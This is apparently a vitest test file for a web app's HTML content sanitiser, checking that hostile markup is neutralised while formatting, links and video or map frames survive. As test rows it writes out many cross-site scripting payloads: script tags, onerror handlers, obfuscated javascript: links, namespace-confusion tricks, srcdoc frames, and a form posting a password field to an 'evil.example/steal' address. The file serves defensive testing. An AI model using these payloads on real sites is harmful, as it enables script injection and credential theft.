/*
 * Checks the content sanitiser from outside: markup goes in through `render`, and the resulting
 * tree is judged by `expectInert` for what must be gone and by exact values for what must stay.
 * Two paths lie behind `render`: short plain text is copied from a template by
 * `plainContentFragment`, and the rest goes through DOMPurify and its hooks. `sanitizeContentHtml`
 * takes the second path only, so the last group uses it as the measure for the first. The owner's
 * page is rendered once and shared by tests that only read it.
 */
import { describe, expect, it } from 'vitest'
import { MyConfig } from '@/shell/config'
import { FORMATTING, OWNER_PAGE, OWNER_PAGE_KEEPS } from './fixtures/backOffice'
import { rimettiVirgoleSpecial } from './links'
import { contentLinkAllowed, contentStyle, plainContentFragment, sanitizeContentFragment, sanitizeContentHtml } from './sanitize'

/**
 * Puts the fragment in a detached div, so a test can query the nodes the sanitiser returned
 * without parsing them again.
 */
function render(html: string): HTMLElement {
  const box = document.createElement('div')
  box.append(sanitizeContentFragment(html))
  return box
}

/**
 * Pictures, media elements and iframes are not listed, because they may stay under conditions;
 * `expectInert` checks their attributes instead.
 */
const DANGEROUS_TAGS = 'script, style, link, meta, base, form, input, button, select, textarea, object, embed, svg, math, frame, frameset, template, track'

/** Nothing in the tree can run code, navigate the page or load from a foreign address. */
function expectInert(box: HTMLElement): void {
  expect(box.querySelectorAll(DANGEROUS_TAGS)).toHaveLength(0)
  for (const el of box.querySelectorAll('*')) {
    for (const name of el.getAttributeNames()) {
      // "on" is matched as a prefix, so it covers every handler name; the others must match in
      // full. `href` is refused even on links, whose address belongs in `data-goto-link`. The
      // message names the element and attribute, as in "a[href]".
      expect(name, `${el.localName}[${name}]`).not.toMatch(/^on|^(href|xlink:href|srcset|srcdoc|action|formaction|id|name|ping|background|autoplay)$/)
    }
    const style = el.getAttribute('style')
    // `position: relative` and `static` pass, as they keep a box in the flow of the content.
    if (style !== null) expect(style).not.toMatch(/position\s*:\s*(fixed|sticky|absolute)|url\(\s*['"]?(?!https:)|expression|javascript/i)
    const poster = el.getAttribute('poster')
    if (poster !== null) expect(poster).toMatch(/^https:\/\//)
    if (el.localName === 'video' || el.localName === 'audio' || el.localName === 'source') {
      const media = el.getAttribute('src')
      // Stricter than for pictures: a relative media address fails here, because `mediaSource`
      // accepts only full web addresses and answers in https.
      if (media !== null) expect(media).toMatch(/^https:\/\//)
    }
    const link = el.getAttribute('data-goto-link')
    // A link is either one of the schemes the app opens or an in-app route starting with "#/" or
    // "#!/".
    if (link !== null) expect(link).toMatch(/^(https?:\/\/|mailto:|tel:|sms:|geo:|#!?\/)/)
    const src = el.getAttribute('src')
    // Relative addresses must pass, since packaged pictures such as "img/phone_a.jpg" use them.
    // Two leading slashes or a backslash anywhere fail, because a browser can read those as the
    // start of another host.
    if (src !== null) expect(src).not.toMatch(/^\s*(javascript|data|vbscript):|^\s*[/\\]{2}|\\/i)
  }
  for (const frame of box.querySelectorAll('iframe')) {
    // The exact list matters: without `allow-top-navigation` a framed page cannot replace the
    // app's page. With no iframe in the tree the loop checks nothing.
    expect(frame.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-presentation')
  }
}

describe('hostile content HTML', () => {
  // The last column is the text that must be left. It differs by element: a removed form or button
  // leaves its text ("Invia"), while a script or style element takes its content with it. The
  // doubled backslashes are string escapes, so the markup holds half as many.
  it.each([
    ['a script element', '<p>Ciao</p><script>window.__pwned = 1</script>', 'Ciao'],
    ['an event handler on a picture', '<img src="x.png" onerror="window.__pwned = 1">', ''],
    ['an svg with onload', '<svg onload="window.__pwned = 1"><circle r="5"/></svg>Testo', 'Testo'],
    ['a script link', '<a href="javascript:window.__pwned = 1">qui</a>', 'qui'],
    ['a script link with a tab reference', '<a href="java&#x09;script:window.__pwned = 1">qui</a>', 'qui'],
    ['a script link with an entity-encoded colon', '<a href="javascript&colon;alert(1)">qui</a>', 'qui'],
    ['a script link in capitals', '<a href=" JAVASCRIPT:alert(1)">qui</a>', 'qui'],
    ['a data link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">qui</a>', 'qui'],
    ['a protocol-relative link', '<a href="//evil.example/">qui</a>', 'qui'],
    ['a backslash link', '<a href="\\\\evil.example">qui</a>', 'qui'],
    ['a link with credentials that hides its host', '<a href="https://www.comune.fi.it@evil.example/">qui</a>', 'qui'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>Dopo', 'Dopo'],
    ['an allowed player frame that also carries srcdoc', '<iframe src="https://www.youtube.com/embed/abc" srcdoc="<script>parent.__pwned=1</script>" onload="x()"></iframe>', ''],
    ['a frame of a foreign site', '<iframe src="https://evil.example/embed/x"></iframe>', ''],
    ['a form', '<form action="https://evil.example/steal"><input name="psw"><button formaction="javascript:x()">Invia</button></form>', 'Invia'],
    ['a refresh meta element', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">Testo', 'Testo'],
    ['a base element', '<base href="https://evil.example/"><a href="https://x.example/a">a</a>', 'a'],
    ['a style attribute with a script url', '<p style="background:url(javascript:alert(1))">Testo</p>', 'Testo'],
    ['a style element', '<style>body{background:url(javascript:alert(1))}</style>Testo', 'Testo'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">Testo', 'Testo'],
    ['a picture set pointing elsewhere', '<img src="a.png" srcset="https://evil.example/track.png 2x">', ''],
    ['a protocol-relative picture', '<img src="//evil.example/track.png">', ''],
    ['a backslash picture', '<img src="\\\\evil.example\\track.png">', ''],
    ['a script picture', '<img src="javascript:alert(1)">', ''],
    ['a data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', ''],
    ['clobbering names', '<img name="cookie" id="location" src="a.png"><a name="body">x</a>', 'x'],
    ['a namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ''],
    ['an unclosed comment breakout', '<p title="</p><img src=x onerror=alert(1)>">Testo</p>', 'Testo'],
    ['a video with a script poster and a local source', '<video poster="javascript:alert(1)" src="v.mp4" autoplay></video>Testo', 'Testo'],
    ['a media source of a script address', '<audio><source src="javascript:alert(1)"></audio>Testo', 'Testo'],
    ['a box fixed over the app', '<div style="position:fixed;inset:0;z-index:99999">Testo</div>', 'Testo'],
    ['a sticky box in capitals', '<div style="POSITION : Sticky">Testo</div>', 'Testo'],
    ['a style loading from a plain address', '<p style="background-image: url(http://evil.example/t.png)">Testo</p>', 'Testo'],
    ['a style escape that spells a scheme', '<p style="background: url(\\6a avascript:alert(1))">Testo</p>', 'Testo'],
    ['a style expression', '<p style="width: expression(alert(1))">Testo</p>', 'Testo'],
    ['a file link', '<a href="file:///etc/passwd">qui</a>', 'qui'],
    ['an ftp link', '<a href="ftp://files.example/a.zip">qui</a>', 'qui'],
    ['a link with credentials', '<a href="https://user:pw@files.example/">qui</a>', 'qui'],
    ['a rewritten script link', rimettiVirgoleSpecial('<a href=&quot;javascript:alert(1)&quot;>qui</a>'), 'qui'],
    ['a raw data attribute with a script address', '<span data-goto-link="javascript:alert(1)">qui</span>', 'qui'],
  ])('%s is made inert', (_name, html, text) => {
    const box = render(html)
    expectInert(box)
    // Without this check a sanitiser that threw everything away would pass, since an empty tree is
    // inert too.
    expect(box.textContent?.trim()).toBe(text)
  })

  it.each([
    ['file:///etc/passwd', false],
    ['ftp://files.example/a.zip', false],
    ['https://user:pw@files.example/', false],
    ['https://www.comune.fi.it@evil.example/', false],
    ['javascript:alert(1)', false],
    ['https://files.example/a.pdf', true],
    ['mailto:info@example.it', true],
    ['#!/14053', true],
  ])('a content link to %s stays active: %s', (address, active) => {
    // The rule is tested twice, as the bare predicate and through a whole pass, so a hook that
    // stopped asking `contentLinkAllowed` would show up.
    expect(contentLinkAllowed(address)).toBe(active)
    // The anchor itself must survive in both cases: if it were missing, the optional chain would
    // give undefined, which equals neither true nor false.
    expect(render(`<a href="${address}">x</a>`).querySelector('a')?.hasAttribute('data-goto-link')).toBe(active)
  })

  it('leaves no active address on a refused link', () => {
    const box = render('<a target="_blank" href="javascript:alert(1)">qui</a>')
    const a = box.querySelector('a')
    // The full list of names shows that neither `href` nor `data-goto-link` is left, and that the
    // role and tab stop of a working link were not added.
    expect(a?.getAttributeNames()).toEqual(['target'])
    expect(a?.getAttribute('role')).toBeNull()
  })

  it('removes a frame whose address only pretends to be a player', () => {
    for (const src of [
      'https://www.youtube.com.evil.example/embed/abc',
      'https://www.google.com.evil.example/maps/embed?pb=1',
      'https://www.google.com/search?q=x&output=embed',
      'https://www.google.com/maps/embed',
      'https://evil.example/maps/embed?pb=1',
      'ftp://www.youtube.com/embed/abc',
      'https://evil.example/?https://www.youtube.com/embed/abc',
      'https://user@www.youtube.com/embed/abc',
      'https://www.youtube.com/embed/',
      ' https://www.youtube.com/embed/abc',
      'https://www.youtube.com\\@evil.example/embed/abc',
      'javascript:alert(1)',
    ]) {
      // The address is passed as the message, so a failure inside the loop tells which one kept
      // its frame.
      expect(render(`<iframe src="${src}"></iframe>`).querySelector('iframe'), src).toBeNull()
    }
  })
})

describe('content that stays', () => {
  it('keeps formatting, pictures, tables and link targets', () => {
    const box = render(
      '<h3>Orari</h3><p><b>Lun</b>–<em>Ven</em><br><u>9-13</u></p>' +
        '<img src="img/phone_bottega.jpg" alt="La bottega" width="300">' +
        '<img src="https://media.example/allegati/x/immagini/phone_a.jpg">' +
        '<table border="1"><tr><th>Giorno</th><td colspan="2">Sabato</td></tr></table>' +
        '<a target="_blank" href="https://www.comune.fi.it/">Comune</a>',
    )
    expectInert(box)
    expect(box.querySelector('h3')?.textContent).toBe('Orari')
    // One of each element in the markup above, so 4 means that none was dropped or doubled.
    expect(box.querySelectorAll('b, em, u, br')).toHaveLength(4)
    // The first picture stays relative: picture addresses are checked but not resolved or
    // rewritten.
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([
      'img/phone_bottega.jpg',
      'https://media.example/allegati/x/immagini/phone_a.jpg',
    ])
    expect(box.querySelector('img')?.getAttribute('alt')).toBe('La bottega')
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2')
    const a = box.querySelector('a')
    expect(a?.getAttribute('target')).toBe('_blank')
    expect(a?.getAttribute('data-goto-link')).toBe('https://www.comune.fi.it/')
    // An anchor without `href` is neither announced as a link nor reached by the Tab key, so the
    // hooks supply both the role and the tab stop.
    expect(a?.getAttribute('role')).toBe('link')
    expect(a?.getAttribute('tabindex')).toBe('0')
  })

  // These rows hold only plain tags with a `class`, in single or double quotes, so they are
  // answered by the plain path and DOMPurify is not run on them.
  it.each([
    ['<i class=\'fa fa-bars\'></i>', 'fa fa-bars'],
    ['<i class="fa fa-home fa-2x fa-fw"></i>', 'fa fa-home fa-2x fa-fw'],
    // The owner's own classes stay: the back office's themes style content by class.
    ['<p class="testo-centrato evidenza">x</p>', 'testo-centrato evidenza'],
  ])('keeps the classes of %s', (html, classes) => {
    expect(render(html).firstElementChild?.getAttribute('class')).toBe(classes)
  })

  it.each([
    ['mailto:info@botteghedoltrarno.example'],
    ['tel:+390551234567'],
    ['sms:+390551234567'],
    ['geo:43.767,11.247'],
    ['#!/14053'],
    ['#/14067/3'],
  ])('keeps a link to %s', (address) => {
    // The address must come back character for character: the hooks move it but do not normalise
    // it.
    expect(render(`<a href="${address}">x</a>`).querySelector('a')?.getAttribute('data-goto-link')).toBe(address)
  })

  it('keeps a link written in single quotes, moved out of href like the others', () => {
    expect(render("<a href='https://x.example/'>x</a>").querySelector('a')?.getAttribute('data-goto-link')).toBe('https://x.example/')
  })

  it.each([
    ['https://www.youtube.com/embed/dQw4w9WgXcQ', 'https://www.youtube.com/embed/dQw4w9WgXcQ'],
    ['https://www.youtube-nocookie.com/embed/abc?rel=0', 'https://www.youtube-nocookie.com/embed/abc?rel=0'],
    ['https://player.vimeo.com/video/76979871', 'https://player.vimeo.com/video/76979871'],
    ['http://www.youtube.com/embed/abc', 'https://www.youtube.com/embed/abc'],
    ['//www.youtube.com/embed/abc', 'https://www.youtube.com/embed/abc'],
    ['https://m.youtube.com/watch?v=dQw4w9WgXcQ', 'https://www.youtube.com/embed/dQw4w9WgXcQ'],
    ['https://youtube.com/watch?v=dQw4w9WgXcQ', 'https://www.youtube.com/embed/dQw4w9WgXcQ'],
    ['https://youtu.be/dQw4w9WgXcQ', 'https://www.youtube.com/embed/dQw4w9WgXcQ'],
    ['https://youtube-nocookie.com/embed/abc', 'https://www.youtube-nocookie.com/embed/abc'],
    ['https://vimeo.com/76979871', 'https://player.vimeo.com/video/76979871'],
    ['http://maps.google.com/maps?q=Firenze&output=embed', 'https://maps.google.com/maps?q=Firenze&output=embed'],
    ['https://www.google.it/maps/embed?pb=!1m18', 'https://www.google.it/maps/embed?pb=!1m18'],
  ])('keeps the player frame %s, sandboxed', (src, kept) => {
    // The markup asks for camera and microphone and sets `frameborder`, so the checks below can
    // tell the hook's own attributes from those written in the content.
    const frame = render(`<p>Video</p><iframe width="560" height="315" src="${src}" frameborder="0" allow="camera; microphone" allowfullscreen></iframe>`).querySelector('iframe')
    expect(frame?.getAttribute('src')).toBe(kept)
    expect(frame?.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin allow-presentation')
    expect(frame?.hasAttribute('allowfullscreen')).toBe(true)
    // The content's wish is replaced, not merged: the hook removes `allow` and then sets its fixed
    // value.
    expect(frame?.getAttribute('allow')).toBe('autoplay; encrypted-media; fullscreen; picture-in-picture')
    // Size is among the few attributes a frame keeps from the content.
    expect(frame?.getAttribute('width')).toBe('560')
    expect(frame?.hasAttribute('frameborder')).toBe(false)
  })

  it('names what a screen reader would otherwise read as a file name or an unnamed frame', () => {
    const box = render(
      '<img src="img/phone_a.jpg"><img src="img/phone_b.jpg" alt="La bottega">' +
        '<iframe src="https://player.vimeo.com/video/1"></iframe><iframe src="https://player.vimeo.com/video/2" title="La festa"></iframe>',
    )
    // The empty `alt` is added on purpose: it marks the picture as decorative, while a missing one
    // may lead a screen reader to read the address.
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('alt'))).toEqual(['', 'La bottega'])
    // The default title depends on the source: "Video" for a player, another word for a map. A
    // title given in the content wins.
    expect([...box.querySelectorAll('iframe')].map((f) => f.getAttribute('title'))).toEqual(['Video', 'La festa'])
  })

  // Holds because the second pass meets no `href` to move and because the attributes the hooks add
  // are also in the allowlist. The comparison is on text, so attribute order must be stable as
  // well.
  it('gives the same markup when sanitised twice', () => {
    const html =
      '<p>Testo <a target="_blank" href="https://x.example/">x</a> <i class="fa fa-home"></i></p><iframe src="https://player.vimeo.com/video/1"></iframe>'
    const once = sanitizeContentHtml(html)
    expect(sanitizeContentHtml(once)).toBe(once)
  })

  // Anything that is not a string is turned into one first; null and undefined count as empty, so
  // the words "null" or "undefined" never reach the screen.
  it.each([
    [null, ''],
    [undefined, ''],
    ['', ''],
    [42, '42'],
  ])('gives a text for %j', (input, expected) => {
    expect(sanitizeContentHtml(input)).toBe(expected)
  })

  it('gives as text what it gives as nodes, under the same rules', () => {
    const html = OWNER_PAGE + FORMATTING + '<a href="https://x.example/" id="x" name="y">x</a><form><input name="p"></form>'
    const box = render(html)
    // The link and the form keep this input off the plain path, so both sides come from DOMPurify
    // with the same settings and differ only in the form of the result.
    expect(sanitizeContentHtml(html)).toBe(box.innerHTML)
  })
})

describe('the owner\'s page from the back office', () => {
  // Rendered while the tests are being collected, so an exception here fails the whole group
  // rather than a single test.
  const box = render(OWNER_PAGE)
  const html = box.innerHTML

  it('is inert', () => {
    expectInert(box)
    // A search over the serialised markup also finds leftovers in attribute values and text, which
    // the checks by element and attribute name would miss.
    expect(html).not.toMatch(/<script|onerror|onclick|onplay|steal|alert|evil\.example|position|frameborder/)
  })

  it.each(OWNER_PAGE_KEEPS.map((fragment) => [fragment]))('keeps %s', (fragment) => {
    // The comparison is literal, so a fragment must be written as the browser serialises it,
    // including attribute order and quotes.
    expect(html).toContain(fragment)
  })

  it('keeps every formatting element and attribute the editor writes, as written', () => {
    // Equality in both directions: nothing may be lost and nothing added, such as an `alt` on a
    // picture that lacks one.
    expect(sanitizeContentHtml(FORMATTING)).toBe(FORMATTING)
  })

  it('sends no referrer to hosts other than the media server', () => {
    // Resolved against the page in the same way as the hook resolves `path_server`, so the test
    // holds whether that setting is relative or absolute.
    const own = new URL(MyConfig.path_server + 'x/immagini/phone_a.jpg', document.baseURI).href
    // Three cases: the media server's own host, a relative address that names no host, and a
    // foreign host whose own `referrerpolicy` must be overwritten.
    const pictures = render(`<img src="${own}"><img src="img/phone_b.jpg"><img src="http://foto.example/c.jpg" referrerpolicy="unsafe-url">`).querySelectorAll('img')
    expect([...pictures].map((i) => [i.getAttribute('src'), i.getAttribute('referrerpolicy')])).toEqual([
      [own, null],
      ['img/phone_b.jpg', null],
      ['http://foto.example/c.jpg', 'no-referrer'],
    ])
  })
})

describe('contentStyle', () => {
  it.each([
    ['color: red; font-weight: bold;', 'color: red; font-weight: bold'],
    ['position: relative; top: 2px', 'position: relative; top: 2px'],
    ['position:absolute; color: red', 'color: red'],
    ['background: url("https://media.example/a;b.png") no-repeat; color: red', 'background: url("https://media.example/a;b.png") no-repeat; color: red'],
    ["background: url('/img/a.png')", ''],
    ['background: url(data:image/png;base64,AAAA)', ''],
    ['behavior: url(x.htc); -moz-binding: url(x.xml#y)', ''],
    ['color', ''],
    ['position/**/: fixed; color: red', 'color: red'],
    ['position: fixed !important', ''],
    ['position: relative !important', 'position: relative !important'],
  ])('%j gives %j', (style, expected) => {
    expect(contentStyle(style)).toBe(expected)
  })
})

describe('plain formatted text', () => {
  // What the sanitiser itself makes of a text, without the plain path.
  function purified(html: string): string {
    const box = document.createElement('div')
    box.innerHTML = sanitizeContentHtml(html)
    // Parsed and serialised once more, so both sides of the comparisons below have gone through
    // the same serialiser.
    return box.innerHTML
  }

  // The rows cover what could make the two paths differ: character references, an unclosed
  // paragraph, upper-case tag names and both kinds of quotes.
  it.each([
    ['a shop notice with an icon', "<p><i class='fa fa-truck'></i> Consegna gratuita per ordini da 60,00 &euro;. Ritiro in sede.</p>"],
    ['paragraphs, breaks and emphasis', '<p>Uno<br>due <b>tre</b> <strong>quattro</strong></p><p><em>cinque</em> <u>sei</u> <small>sette</small> H<sub>2</sub>O m<sup>2</sup></p>'],
    ['text alone, with references', 'L&#39;ordine &egrave; pronto &amp; arriva'],
    ['a paragraph the parser closes', '<p>aperto<p>secondo'],
    ['double-quoted classes, upper-case tags', '<P><SPAN class="evidenza">sì</SPAN></P>'],
  ])('%s: drawn as the sanitiser would draw it', (_name, html) => {
    const fragment = plainContentFragment(html)
    // Shows that the plain path really takes this text; a null would send `render` to the
    // sanitiser, and the last comparison would pass without testing anything.
    expect(fragment).not.toBeNull()
    const box = document.createElement('div')
    box.append(fragment!)
    expect(box.innerHTML).toBe(purified(html))
    // The same text through the public entry, which chooses the path by itself.
    expect(render(html).innerHTML).toBe(purified(html))
  })

  // Refusal can come from a text check alone. In `<p class="a>b">` the scan ends the tag at the
  // first ">", and the piece `<p class="a>` does not fit the tag pattern; a comment is refused for
  // its "<!"; an unclosed tag lacks the ">" the pattern asks for.
  it.each([
    ['a handler', '<p onclick="alert(1)">x</p>'],
    ['a link', '<p><a href="https://example.org">x</a></p>'],
    ['a picture', '<img src="x" onerror="alert(1)">'],
    ['a style', '<p style="position:fixed">x</p>'],
    ['a comment', '<p>x<!-- y --></p>'],
    ['a script inside emphasis', '<b><script>alert(1)</script></b>'],
    ['an svg', '<svg><p>x</p></svg>'],
    ['a class with markup in it', '<p class="a>b">x</p>'],
    ['a tag that is not closed', '<p>x</p><img src=x onerror=alert(1)//'],
    ['a class and an id', '<span class="a" id="b">x</span>'],
    ['a heading (moved to the outline by the binding)', '<h2>x</h2>'],
  ])('%s: left to the sanitiser', (_name, html) => {
    expect(plainContentFragment(html)).toBeNull()
    // Null only hands the text over, so the result of the full pass is checked as well.
    expectInert(render(html))
  })
})
